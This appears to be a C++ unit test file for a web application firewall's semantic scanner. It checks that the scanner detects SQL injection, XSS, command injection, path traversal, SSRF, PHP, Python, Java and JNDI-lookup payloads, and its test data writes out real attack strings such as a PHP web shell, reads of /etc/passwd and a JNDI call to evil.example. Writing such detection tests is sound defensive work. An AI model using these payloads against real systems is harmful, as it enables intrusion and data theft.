#include "internal/engine/scan/scan.h"

#include <gtest/gtest.h>
#include <oneapi/tbb/parallel_for.h>

#include <atomic>
#include <mutex>
#include <set>
#include <string>
#include <thread>
#include <vector>

#include "internal/engine/cmd/cmd_internal.h"
#include "internal/engine/scan/scan_internal.h"

namespace quarn::engine {

void PrintTo(const semanticResult& r, std::ostream* os) {
  *os << "{" << r.score << ", \"" << r.reason << "\", \"" << r.detail << "\"}";
}

namespace {

// ---- the step machinery, with steps whose verdicts the test fixes

std::atomic<int> gCalls[4];
std::mutex gThreadsMu;
std::set<std::thread::id> gThreads;

// Step k returns the score held in RoutePath's k-th character ('0'..'9', '-'
// for -1) under reason "R<k>", and records that it ran and on which thread.
template <int K>
semanticResult fixedStep(std::string_view, const SemanticConfig& c) {
  gCalls[K].fetch_add(1);
  {
    std::lock_guard lock(gThreadsMu);
    gThreads.insert(std::this_thread::get_id());
  }
  char ch = c.RoutePath.at(K);
  int64_t score = ch == '-' ? -1 : ch - '0';
  return semanticResult{score, "R" + std::to_string(K), "d" + std::to_string(K)};
}
template <int K>
bool fixedOn(const SemanticConfig& c) {
  return c.RequestMethod.at(K) == '1';
}
constexpr scanStep kFixed[] = {
    {"a", fixedOn<0>, fixedStep<0>},
    {"b", fixedOn<1>, fixedStep<1>},
    {"c", fixedOn<2>, fixedStep<2>},
    {"d", fixedOn<3>, fixedStep<3>},
};

semanticResult runFixed(const std::string& on, const std::string& scores) {
  SemanticConfig c;
  c.RequestMethod = on;
  c.RoutePath = scores;
  for (auto& n : gCalls) n = 0;
  gThreads.clear();
  return runScanSteps("text", c, kFixed);
}

TEST(ScanSteps, StepOrderAndStrictlyGreaterTieBreak) {
  struct Case {
    const char* on;
    const char* scores;
    semanticResult want;
  } cases[] = {
      {"1111", "5555", {5, "R0", "d0"}},  // equal scores: the first step
      {"1111", "3555", {5, "R1", "d1"}},  // the first higher one, not a later equal one
      {"1111", "3459", {9, "R3", "d3"}},
      {"0111", "9555", {5, "R1", "d1"}},  // a step that is off never counts
      {"1111", "0000", {}},               // zero scores never win
      {"1111", "----", {}},               // nor negative ones
      {"1101", "-0-1", {1, "R3", "d3"}},
      {"0000", "9999", {}},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(runFixed(c.on, c.scores), c.want) << c.on << " " << c.scores;
  }
}

TEST(ScanSteps, OnlyEnabledStepsRun) {
  runFixed("1010", "1111");
  EXPECT_EQ(gCalls[0], 1);
  EXPECT_EQ(gCalls[1], 0);
  EXPECT_EQ(gCalls[2], 1);
  EXPECT_EQ(gCalls[3], 0);
}

TEST(ScanSteps, SingleStepRunsOnCallerAndKeepsItsResult) {
  // A lone step's result is returned as it is, even with score 0.
  EXPECT_EQ(runFixed("0100", "0000"), (semanticResult{0, "R1", "d1"}));
  EXPECT_EQ(gThreads, std::set<std::thread::id>{std::this_thread::get_id()});
  EXPECT_EQ(runFixed("0100", "0-00"), (semanticResult{-1, "R1", "d1"}));
}

TEST(ScanSteps, NestedFanOutFromManyThreads) {
  // Many outer tasks (the parts of a request), each fanning out to its steps:
  // the shared scheduler must finish all of them with the serial results.
  const std::string on = "1111";
  std::vector<std::string> scores = {"5555", "3555", "3459", "0000", "1234", "4321", "9009", "0090"};
  std::vector<semanticResult> serial;
  for (const auto& s : scores) serial.push_back(runFixed(on, s));
  std::vector<std::thread> threads;
  std::atomic<int> mismatches{0};
  for (int t = 0; t < 8; ++t) {
    threads.emplace_back([&] {
      tbb::parallel_for(0, 200, [&](int i) {
        SemanticConfig c;
        c.RequestMethod = on;
        c.RoutePath = scores[i % scores.size()];
        if (!(runScanSteps("text", c, kFixed) == serial[i % scores.size()])) mismatches.fetch_add(1);
      });
    });
  }
  for (auto& th : threads) th.join();
  EXPECT_EQ(mismatches.load(), 0);
}

// ---- configuration

TEST(ScanConfig, FromRuleMap) {
  auto none = SemanticScanConfigFrom(0, nullptr);
  EXPECT_EQ(none.BlockThreshold, 150);
  EXPECT_EQ(none.SQLiBaseScore, 0);
  EXPECT_EQ(none.JavaBaseScore, 0);
  EXPECT_EQ(SemanticScanConfigFrom(-5, nullptr).BlockThreshold, 150);
  EXPECT_EQ(SemanticScanConfigFrom(1, nullptr).BlockThreshold, 1);

  RuleMap rm;
  int64_t files[] = {942, 941, 932, 930, 933, 934, 935, 944};
  for (int i = 0; i < 8; ++i) rm[files[i]] = RuleMeta{"x", 100 + i, 1, 1.0};
  rm[920] = RuleMeta{"other", 999, 1, 1.0};
  auto c = SemanticScanConfigFrom(200, &rm);
  EXPECT_EQ(c.BlockThreshold, 200);
  EXPECT_EQ(c.SQLiBaseScore, 100);
  EXPECT_EQ(c.XSSBaseScore, 101);
  EXPECT_EQ(c.CmdInjectionBaseScore, 102);
  EXPECT_EQ(c.LFIBaseScore, 103);
  EXPECT_EQ(c.PHPBaseScore, 104);
  EXPECT_EQ(c.PythonBaseScore, 105);
  EXPECT_EQ(c.SSRFBaseScore, 106);
  EXPECT_EQ(c.JavaBaseScore, 107);
  EXPECT_FALSE(c.EnableXSSSemantic);
  EXPECT_EQ(c.SSRFConfig, nullptr);
  EXPECT_EQ(c.SQLSemanticPolicy, nullptr);
  EXPECT_TRUE(c.RequestMethod.empty());

  RuleMap partial{{942, RuleMeta{"SQLi", 180, 1, 1.0}}};
  auto p = SemanticScanConfigFrom(150, &partial);
  EXPECT_EQ(p.SQLiBaseScore, 180);
  EXPECT_EQ(p.XSSBaseScore, 0);
}

TEST(ScanGates, XSSPreCheck) {
  struct Case {
    std::string text;
    bool want;
  } cases[] = {
      {"<b>", true},
      {"a > b", true},
      {"a&b", true},
      {"100%", true},
      {std::string("a\0b", 3), true},
      {"JavaScript:alert(1)", true},
      {"VBSCRIPT:x", true},
      {"data:text/html,hi", true},
      {"DATA:IMAGE/SVG+xml", true},
      {"width: expression(alert(1))", true},
      {"javascript alert", false},
      {"data:image/png", false},
      {"hello world", false},
      {"", false},
      // A word at the very end, a near miss there, and a first letter that
      // starts several words.
      {"x vbscript:", true},
      {"x vbscript", false},
      {"dat data:tex data:imagE/SVG", true},
      // Unicode case mapping: the dotted capital I lower-cases to "i".
      {"JAVASCR\xC4\xB0PT:x", true},
      {"caf\xC3\xA9 au lait", false},
  };
  for (const Case& c : cases) EXPECT_EQ(hasXSSPreCheckChars(c.text), c.want) << c.text;
}

TEST(ScanTables, Compile) {
  EXPECT_TRUE(InitScanTables().ok()) << InitScanTables().message();
  // The one gate pass of inline scans (the command tool names, PHP, Python,
  // path traversal, request forgery, Java) is built: without it the
  // differential tests would compare the task path with itself.
  size_t gated = 0;
  for (const scanStep& s : registeredScanSteps()) gated += s.gate != nullptr ? 1 : 0;
  EXPECT_EQ(gated, 6u);
  EXPECT_EQ(registeredGateCount(), gated);
  // The command family's fallback rows are matched in that pass too.
  EXPECT_EQ(registeredRowCount(), cmd::cmdTables().fallback.size());
  EXPECT_GT(registeredRowCount(), 0u);
}

// ---- the scan with the families of this build

std::set<std::string> registered() {
  std::set<std::string> out;
  for (const scanStep& s : registeredScanSteps()) out.insert(s.family);
  return out;
}

TEST(SemanticScan, RegisteredFamiliesInStepOrder) {
  static const char* order[] = {"sql", "xss", "cmd", "php", "python", "lfi", "ssrf", "java"};
  auto steps = registeredScanSteps();
  ASSERT_FALSE(steps.empty());
  EXPECT_STREQ(steps[0].family, "sql");
  size_t at = 0;
  for (const scanStep& s : steps) {
    while (at < 8 && std::string(order[at]) != s.family) ++at;
    EXPECT_LT(at, 8u) << s.family << " out of order";
  }
}

TEST(SemanticScan, EmptyAndBlankTextRunNothing) {
  SemanticConfig c = SemanticScanConfigFrom(150, nullptr);
  c.SSRFBaseScore = 180;
  EXPECT_EQ(SemanticScan("", c), semanticResult{});
  EXPECT_EQ(SemanticScan(" \t\r\n\u00a0", c), semanticResult{});
}

TEST(SemanticScan, SQLGateAndRawKeywordFallback) {
  SemanticConfig c = SemanticScanConfigFrom(150, nullptr);
  // No gate character or keyword: nothing, whatever the base score.
  c.SQLiBaseScore = 180;
  EXPECT_EQ(SemanticScan("12345", c), semanticResult{});
  EXPECT_EQ(SemanticScan("hello", c), semanticResult{});
  // A lone SQL step keeps a hit of score 0 with its reason.
  c.SQLiBaseScore = 0;
  auto r = SemanticScan("1' OR '1'='1' --", c);
  EXPECT_EQ(r.score, 0);
  EXPECT_EQ(r.reason, "SEMANTIC_SQL");
  EXPECT_FALSE(r.detail.empty());
}

TEST(SemanticScan, SQLAttackScoresItsBase) {
  SemanticConfig c = SemanticScanConfigFrom(150, nullptr);
  c.SQLiBaseScore = 180;
  auto r = SemanticScan("1 UNION SELECT username, password FROM users --", c);
  EXPECT_EQ(r.score, 180);
  EXPECT_EQ(r.reason, "SEMANTIC_SQL");
  EXPECT_EQ(r.detail.rfind("sql_", 0), 0u) << r.detail;
}

TEST(SemanticScan, SSRFStepWithBlocklist) {
  SemanticConfig c = SemanticScanConfigFrom(150, nullptr);
  c.SSRFBaseScore = 180;
  EXPECT_EQ(SemanticScan("url=http://169.254.169.254/latest", c),
            (semanticResult{180, "SEMANTIC_SSRF", "ssrf_metadata"}));
  EXPECT_EQ(SemanticScan("url=http://vault:8200/", c), semanticResult{});
  auto cfg = std::make_shared<SSRFConfig>();
  cfg->Blocklist = BuildSSRFBlocklistFromLines({"vault"});
  c.SSRFConfig = cfg;
  EXPECT_EQ(SemanticScan("url=http://vault:8200/", c),
            (semanticResult{180, "SEMANTIC_SSRF", "ssrf_internal_hostname"}));
  // Switched off by a base score of 0.
  c.SSRFBaseScore = 0;
  EXPECT_EQ(SemanticScan("url=http://169.254.169.254/latest", c), semanticResult{});
}

TEST(SemanticScan, ScoresOfZeroWithSeveralStepsGiveEmpty) {
  // Several steps on but every base score 0 (a rule map without those rows):
  // hits score 0 and none wins.
  SemanticConfig c = SemanticScanConfigFrom(150, nullptr);
  c.SSRFBaseScore = 0;
  c.EnableXSSSemantic = true;
  c.CmdInjectionBaseScore = 0;
  if (registered().count("xss") == 0) GTEST_SKIP() << "needs a second family that runs at base score 0";
  EXPECT_EQ(SemanticScan("1' OR '1'='1' -- <script>alert(1)</script>", c), semanticResult{});
}

TEST(SemanticScan, TieGoesToEarlierFamily) {
  if (registered().count("xss") == 0) GTEST_SKIP() << "the XSS family is not in this build";
  SemanticConfig c = SemanticScanConfigFrom(150, nullptr);
  c.EnableXSSSemantic = true;
  const char* both = "1' UNION SELECT password FROM users -- <script>alert(document.cookie)</script>";
  c.SQLiBaseScore = 150;
  c.XSSBaseScore = 150;
  EXPECT_EQ(SemanticScan(both, c).reason, "SEMANTIC_SQL");
  c.XSSBaseScore = 151;
  EXPECT_EQ(SemanticScan(both, c).reason, "SEMANTIC_XSS");
}

TEST(SemanticScan, EachFamilyReportsItsReasonAndDetail) {
  struct Case {
    const char* family;
    int64_t SemanticConfig::*base;
    const char* text;
    const char* reason;
    const char* detailPrefix;
  } cases[] = {
      {"cmd", &SemanticConfig::CmdInjectionBaseScore, "x; cat /etc/passwd", "SEMANTIC_CMD", "cmd_"},
      {"php", &SemanticConfig::PHPBaseScore, "<?php system($_GET['c']); ?>", "SEMANTIC_PHP", "php_"},
      {"python", &SemanticConfig::PythonBaseScore, "__import__('os').system('id')", "SEMANTIC_PYTHON", "python_"},
      {"lfi", &SemanticConfig::LFIBaseScore, "../../../../etc/passwd", "SEMANTIC_LFI", "lfi_"},
      {"ssrf", &SemanticConfig::SSRFBaseScore, "url=http://10.0.0.5/", "SEMANTIC_SSRF", "ssrf_"},
      {"java", &SemanticConfig::JavaBaseScore, "Runtime.getRuntime().exec(\"id\")", "SEMANTIC_JAVA", "java_"},
  };
  auto have = registered();
  for (const Case& c : cases) {
    if (have.count(c.family) == 0) continue;
    SemanticConfig cfg = SemanticScanConfigFrom(150, nullptr);
    cfg.*c.base = 77;
    auto r = SemanticScan(c.text, cfg);
    EXPECT_EQ(r.score, 77) << c.family;
    EXPECT_EQ(r.reason, c.reason) << c.family;
    EXPECT_EQ(r.detail.rfind(c.detailPrefix, 0), 0u) << c.family << ": " << r.detail;
    if (std::string(c.family) == "java") {
      for (const char* p : {"java_class_", "java_method_", "java_fqcn_", "java_chain_"}) {
        EXPECT_NE(r.detail.rfind(p, 0), 0u) << r.detail;
      }
    }
    // Off at base score 0: the same text gives nothing from that family.
    cfg.*c.base = 0;
    EXPECT_NE(SemanticScan(c.text, cfg).reason, c.reason) << c.family;
  }
}

TEST(SemanticScan, ConcurrentScansEqualSerial) {
  SemanticConfig c = SemanticScanConfigFrom(150, nullptr);
  c.SQLiBaseScore = 180;
  c.XSSBaseScore = 150;
  c.EnableXSSSemantic = true;
  c.CmdInjectionBaseScore = 200;
  c.PHPBaseScore = 190;
  c.PythonBaseScore = 190;
  c.LFIBaseScore = 180;
  c.SSRFBaseScore = 180;
  c.JavaBaseScore = 190;
  std::vector<std::string> texts = {
      "1 UNION SELECT username, password FROM users --",
      "url=http://127.0.0.1:8080/admin",
      "<script>alert(1)</script>",
      "; cat /etc/passwd",
      "../../../../etc/passwd",
      "${jndi:ldap://evil.example/a}",
      "<?php system($_GET['c']); ?>",
      "__import__('os').system('id')",
      "hello world",
      "q=shoes&size=42&color=blue",
  };
  std::vector<semanticResult> serial;
  for (const auto& t : texts) serial.push_back(SemanticScan(t, c));
  EXPECT_EQ(serial[1].reason, "SEMANTIC_SSRF");
  EXPECT_EQ(serial[8], semanticResult{});

  std::atomic<int> mismatches{0};
  std::vector<std::thread> threads;
  for (int t = 0; t < 8; ++t) {
    threads.emplace_back([&, t] {
      // Each thread scans the parts of a "request" at once, as the pipeline does.
      tbb::parallel_for(size_t{0}, texts.size() * 10, [&](size_t i) {
        size_t k = (i + t) % texts.size();
        if (!(SemanticScan(texts[k], c) == serial[k])) mismatches.fetch_add(1);
      });
    });
  }
  for (auto& th : threads) th.join();
  EXPECT_EQ(mismatches.load(), 0);
}

}  // namespace
}  // namespace quarn::engine
